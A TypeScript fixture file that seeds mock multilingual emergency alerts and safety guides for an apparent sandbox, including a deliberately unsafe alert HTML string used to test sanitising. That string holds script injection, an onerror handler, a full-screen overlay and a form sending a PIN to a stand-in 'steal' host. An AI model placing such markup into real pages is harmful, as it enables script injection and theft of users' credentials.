import type { Names } from '../data/names';
import { stateKey } from '../state';
import type { NewsLanguage } from './news_posts';

/** How many current alerts the sandbox reports; settable through the control API. */
export const MES_ALERT_COUNT = stateKey('mesAlertCount', () => 3);

/** A payload that must be shown as text and never run, lay itself over the app or pose as its form. */
export const UNSAFE_ALERT_HTML =
  '<p>Гроза <b>ожидается</b> вечером.</p><script>window.__mesPayloadRan = true</script>' +
  '<img src="/site/pictures/broken.svg" onerror="window.__mesPayloadRan = true">' +
  '<p><a href="https://outside.example/alert" target="_top">outside.example</a></p>' +
  '<div style="position:fixed;inset:0;z-index:9999;background:#c00">Overlay</div>' +
  '<form action="https://outside.example/steal"><input name="pin" aria-label="PIN"><button>Send</button></form>';

const ALERTS: readonly { title: Names; text: Names }[] = [
  {
    title: { ru: 'Штормовое предупреждение', ky: 'Бороон эскертүүсү', en: 'Storm warning' },
    text: {
      ru: UNSAFE_ALERT_HTML,
      ky: UNSAFE_ALERT_HTML.replace('Гроза <b>ожидается</b> вечером.', 'Кечинде <b>чагылган</b> күтүлөт.'),
      en: UNSAFE_ALERT_HTML.replace(
        'Гроза <b>ожидается</b> вечером.',
        'A <b>thunderstorm</b> is expected tonight.',
      ),
    },
  },
  {
    title: {
      ru: 'Паводок на реке Улвар',
      ky: 'Улвар дарыясында суу ташкыны',
      en: 'Flood on the Ulvar River',
    },
    text: {
      ru: '<p>Уровень воды поднимается. Не подходите к берегу.</p>',
      ky: '<p>Суунун деңгээли көтөрүлүүдө. Жээкке жакындабаңыз.</p>',
      en: '<p>The water is rising. Keep away from the banks.</p>',
    },
  },
  {
    title: { ru: 'Сильная жара', ky: 'Катуу ысык', en: 'Heat wave' },
    text: {
      ru: '<p>Пейте больше воды и избегайте солнца днём.</p>',
      ky: '<p>Көбүрөөк суу ичиңиз жана күндүз күндөн сактаныңыз.</p>',
      en: '<p>Drink more water and stay out of the midday sun.</p>',
    },
  },
];

const GUIDES: readonly { name: Names; guides: readonly { title: Names; image: boolean }[] }[] = [
  {
    name: { ru: 'Землетрясение', ky: 'Жер титирөө', en: 'Earthquake' },
    guides: [
      {
        title: {
          ru: 'Как действовать при землетрясении',
          ky: 'Жер титирегенде эмне кылуу керек',
          en: 'What to do in an earthquake',
        },
        image: true,
      },
      {
        title: { ru: 'Тревожный чемоданчик', ky: 'Коопсуздук баштыгы', en: 'The emergency bag' },
        image: false,
      },
    ],
  },
  {
    name: { ru: 'Пожар', ky: 'Өрт', en: 'Fire' },
    guides: [{ title: { ru: 'Если в доме пожар', ky: 'Үйдө өрт чыкса', en: 'A fire at home' }, image: true }],
  },
  { name: { ru: 'Сель', ky: 'Сел', en: 'Mudflow' }, guides: [] },
];

/** The information in one language; alerts beyond the three seeded ones repeat them. */
export function mesInformationIn(language: NewsLanguage, alertCount: number, origin: string) {
  return {
    alerts: Array.from({ length: alertCount }, (_, index) => {
      const alert = ALERTS[index % ALERTS.length] as (typeof ALERTS)[number];
      return {
        _id: index + 1,
        datetime: new Date(Date.UTC(2024, 2, 5 - index, 6)).toISOString(),
        image: `${origin}/site/pictures/mes_${(index % ALERTS.length) + 1}.svg`,
        text: alert.text[language],
        title: alert.title[language],
      };
    }),
    guides: GUIDES.map((category, categoryIndex) => ({
      nameRu: category.name.ru,
      nameKy: category.name.ky,
      nameEn: category.name.en,
      guidesItemList: category.guides.map((guide, guideIndex) => ({
        image: guide.image ? `${origin}/site/pictures/guide_${categoryIndex + guideIndex + 1}.svg` : null,
        text: `<h3>${guide.title[language]}</h3><p>${guide.title[language]}.</p>`,
        title: guide.title[language],
      })),
    })),
  };
}
